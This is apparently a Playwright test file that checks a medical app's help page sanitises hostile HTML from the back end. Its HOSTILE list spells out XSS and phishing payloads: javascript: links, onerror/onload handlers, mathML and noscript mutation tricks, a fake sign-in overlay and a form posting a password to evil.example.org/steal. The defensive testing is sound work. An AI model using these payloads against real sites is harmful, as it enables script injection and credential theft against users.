// Hostile help texts from the back end, shown on the help page in a real browser: nothing
// leaves the app, nothing covers the title bar, no script runs.
import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { topRoute, type Harness } from './helpers'
import { useDoctorWalk, openApp, stack } from './app-walk'

/**
 * Both are set by the callback handed to useDoctorWalk, so they may be read only in code that runs
 * inside a test, not while the module is loading.
 */
let h: Harness
let doctor: Record<string, unknown>
useDoctorWalk((harness, record) => {
  h = harness
  doctor = record
})

const HELP = '[data-route="subpages/center/help/help"]'
/**
 * An address outside the sandbox's origin. The hostile cases block and record requests to it; the
 * last test answers them itself with a small page.
 */
const EVIL = 'https://evil.example.org'

/**
 * Each pair is the case's name, which fills the %s of the test title, and the HTML put into the
 * help text. Payloads that try to run script set window.__pwned, so one check after the taps
 * covers all of them.
 */
const HOSTILE: [string, string][] = [
  ['a form with an outside action', `<form action="${EVIL}/steal" method="post"><input name="pw" value="123456"><button type="submit">提交</button></form>`],
  ['a form without an action', '<form><input name="q" value="x"><input type="submit" value="刷新"><button>重新加载</button></form>'],
  ['an image input submitting', `<form action="${EVIL}/img"><input type="image" src="/logo.png"></form>`],
  [
    'a fixed block painting a fake sign-in over the screen',
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff"><h1>请重新登录</h1><p>账号已过期</p></div>',
  ],
  ['a block moved over the title bar', '<p style="position:absolute;top:-200px;left:0;transform:translateY(-80px);margin-top:-300px">请重新登录</p>'],
  ["a block borrowing the shell's own classes", '<div class="shell-loading shell-quit" id="app">请重新登录</div>'],
  ['selects and text areas', '<select><option>请重新登录</option></select><textarea>请重新登录</textarea>'],
  ['a javascript: link', '<a href="javascript:window.__pwned=1">点我</a>'],
  ['a javascript: link with an encoded tab', '<a href="java&#x09;script:window.__pwned=1">点我</a>'],
  ['a data:text/html link', '<a href="data:text/html,&lt;script&gt;opener.__pwned=1&lt;/script&gt;">数据</a>'],
  ['a link to a page of the app', '<a href="/#/pages/login/index">登录页</a>'],
  ['a picture failing into a handler', '<img src="x" onerror="window.__pwned=1">'],
  ['a picture from a javascript: address', '<img src="javascript:window.__pwned=1">'],
  ['an svg with onload', '<svg onload="window.__pwned=1"><circle r="10"></circle></svg>'],
  ['a math mutation', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1"></style></mglyph></table></mtext></math>'],
  ['a noscript trick', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></p></noscript>'],
  ['frames, objects and embeds', `<iframe src="${EVIL}/"></iframe><object data="${EVIL}/x"></object><embed src="${EVIL}/y">`],
  ['a refresh and a base', `<meta http-equiv="refresh" content="0;url=${EVIL}/"><base href="${EVIL}/"><link rel="stylesheet" href="${EVIL}/x.css">`],
  ['a style sheet of its own', '<style>.shell-titlebar{display:none}</style><p>正文</p>'],
  ['a script', '<script>window.__pwned=1</script>'],
  ['a details element toggling a handler', '<details open ontoggle="window.__pwned=1"><summary>x</summary></details>'],
]

/** Requests that left the sandbox's origin, as the browser sent them. */
async function watchOutside(page: Page): Promise<string[]> {
  // The caller gets this same array, which goes on filling while the page is used. It is meant to
  // be read at the end, not straight after the call.
  const outside: string[] = []
  // Routing is set on the context and not on the page, so requests of a tab opened by a link are
  // caught as well.
  await page.context().route('**/*', (route) => {
    const url = route.request().url()
    if (url.startsWith(h.url)) return route.continue()
    outside.push(url)
    // Aborting keeps the request from going out even when the test is about to fail because of it.
    return route.abort()
  })
  return outside
}

async function openHelp(page: Page): Promise<void> {
  await page.evaluate(() => (window as any).__shell.navigateTo('/subpages/center/help/help'))
  await page.waitForSelector(`${HELP} .doc`)
  // The .doc element is there before its text is. Without this wait the checks would look at an
  // empty element and pass for any input.
  await page.waitForFunction(() => document.querySelector('[data-route="subpages/center/help/help"] .doc')!.innerHTML !== '')
}

/** Taps every element of the text, as a doctor trying everything would. */
async function tapEverything(page: Page): Promise<void> {
  // The number of elements is taken once, but nth looks them up anew at each step. If a tap
  // removed part of the text, a later step would wait for an element that is gone and time out.
  const n = await page.locator(`${HELP} .doc *`).count()
  for (let i = 0; i < n; i++) {
    // dispatchEvent fires the click on the element itself, without asking whether it is visible or
    // covered, so hidden and zero-sized elements get their turn too.
    await page.locator(`${HELP} .doc *`).nth(i).dispatchEvent('click')
  }
  // Something that should not happen cannot be awaited, so a late navigation, popup or handler
  // gets a short while to show itself.
  await page.waitForTimeout(300)
}

/** The element under the back button's middle belongs to the title bar. */
async function titleBarOnTop(page: Page): Promise<boolean> {
  return page.evaluate(() => {
    const back = document.querySelector('[data-route="subpages/center/help/help"] .shell-back')!
    const r = back.getBoundingClientRect()
    // elementFromPoint answers the topmost element at that spot. With a button at left 10 and 40
    // wide the point is x = 30; a block painted over it would be hit in its place.
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
    // contains is also true for the element itself, so a hit on the button or on an icon inside it
    // both count.
    return !!hit && back.contains(hit)
  })
}

describe('hostile help texts', () => {
  it.each(HOSTILE)('%s: nothing leaves the app, covers the title bar or runs', async (_name, html) => {
    // The harmless paragraph in front keeps the document from being empty when all of the hostile
    // part is removed; openHelp waits for some content and would otherwise time out.
    await h.control('POST', 'answer', { path: '/api/Index/doctorhelp', envelope: { code: 0, msg: '成功', data: `<p>说明</p>${html}` } })
    const { page, errors } = await openApp(h, { userInfo: doctor })
    const outside = await watchOutside(page)
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      // With a listener attached Playwright no longer closes dialogs by itself, and an open one
      // would block the page and hang the test.
      void d.dismiss()
    })
    const popups: string[] = []
    page.context().on('page', (p) => popups.push(p.url()))
    await page.waitForSelector('[data-route="pages/index/index"]')
    // This is the full address, hash included, so a change of route inside the app would show up
    // as well as a departure from it.
    const origin = page.url()
    await openHelp(page)

    // Walks what is left of the text in the page and names each remainder by tag and attribute, so
    // a failing case says what came through. An empty list is the pass.
    const left = await page.locator(`${HELP} .doc`).evaluate((doc) =>
      [...doc.querySelectorAll('*')].flatMap((el) => {
        const bad: string[] = []
        // The i flag is needed because tagName is upper case for HTML elements but lower case for
        // svg and math ones.
        if (/^(form|input|button|select|textarea|iframe|object|embed|svg|math|style|script|meta|base|link|noscript|details)$/i.test(el.tagName))
          bad.push(el.tagName)
        for (const a of el.getAttributeNames()) if (/^on|^class$|^id$|^target$|^action$|^formaction$/i.test(a)) bad.push(`${el.tagName}[${a}]`)
        const style = el.getAttribute('style') ?? ''
        // The whole style text is searched, values included, so "text-align: left" would be
        // reported too. None of the hostile cases contains one.
        if (/position|top|left|z-index|transform|margin|width|height/i.test(style)) bad.push(`${el.tagName}[style=${style}]`)
        // Any href at all is reported, even an empty one: in these cases the link text may stay,
        // but the target must go.
        const href = el.getAttribute('href')
        if (href !== null) bad.push(`${el.tagName}[href=${href}]`)
        return bad
      }),
    )
    expect(left).toEqual([])
    expect(await titleBarOnTop(page)).toBe(true)

    await tapEverything(page)
    expect(page.url()).toBe(origin)
    expect(await stack(page)).toEqual(['pages/index/index', 'subpages/center/help/help'])
    expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined()
    expect(dialogs).toEqual([])
    expect(outside).toEqual([])
    expect(popups).toEqual([])
    // Only entries marked as page errors count here; whatever else openApp has gathered is
    // ignored.
    expect(errors.filter((e) => e.includes('page error'))).toEqual([])

    // the back button still works
    await page.locator(`${HELP} .shell-back`).tap()
    await page.waitForFunction(() => (window as any).__shell.currentPages().length === 1)
    expect(await topRoute(page)).toBe('pages/index/index')
  })

  it('keeps the formatting and pictures, and opens an outside link beside the app, never in its tab', async () => {
    const text = [
      '<h2 style="text-align:center;color:#c00">使用说明</h2>',
      '<ol><li><strong>进入</strong>“我的”</li></ol>',
      '<table><tr><th>服务</th><td>图文问诊</td></tr></table>',
      '<p><img src="/__sandbox/help/service-setting.svg" alt="示意图"></p>',
      `<p><a href="${EVIL}/about" target="_top">医院官网</a></p>`,
    ].join('')
    await h.control('POST', 'answer', { path: '/api/Index/doctorhelp', envelope: { code: 0, msg: '成功', data: text } })
    const { page } = await openApp(h, { userInfo: doctor })
    await page.context().route(`${EVIL}/**`, (route) => route.fulfill({ contentType: 'text/html', body: '<p>院网</p>' }))
    await page.waitForSelector('[data-route="pages/index/index"]')
    const origin = page.url()
    await openHelp(page)
    const doc = page.locator(`${HELP} .doc`)
    expect(await doc.locator('h2').innerText()).toBe('使用说明')
    // The style is written anew, with spaces and without a closing semicolon, but the colour keeps
    // its hex form. Reading it back from the browser's style object would give rgb(204, 0, 0).
    expect(await doc.locator('h2').getAttribute('style')).toBe('text-align: center; color: #c00')
    expect(await doc.locator('ol li').innerText()).toBe('进入“我的”')
    expect(await doc.locator('td').innerText()).toBe('图文问诊')
    // naturalWidth stays 0 until the picture has loaded and been decoded, so this proves more than
    // the presence of the img element.
    await page.waitForFunction(() => (document.querySelector('[data-route="subpages/center/help/help"] .doc img') as HTMLImageElement).naturalWidth > 0)

    // The wait for the new tab starts before the tap and is awaited after it, otherwise the tab
    // could open before anyone listens.
    const popup = page.context().waitForEvent('page')
    await doc.locator('a').tap()
    const web = await popup
    await web.waitForLoadState()
    expect(web.url()).toBe(`${EVIL}/about`)
    // The link came with target "_top", which would have replaced the app. It opens a tab of its
    // own, and that tab has no handle back to the app's window.
    expect(await web.evaluate(() => window.opener)).toBeNull()
    expect(page.url()).toBe(origin)
    expect(await stack(page)).toEqual(['pages/index/index', 'subpages/center/help/help'])
  })
})
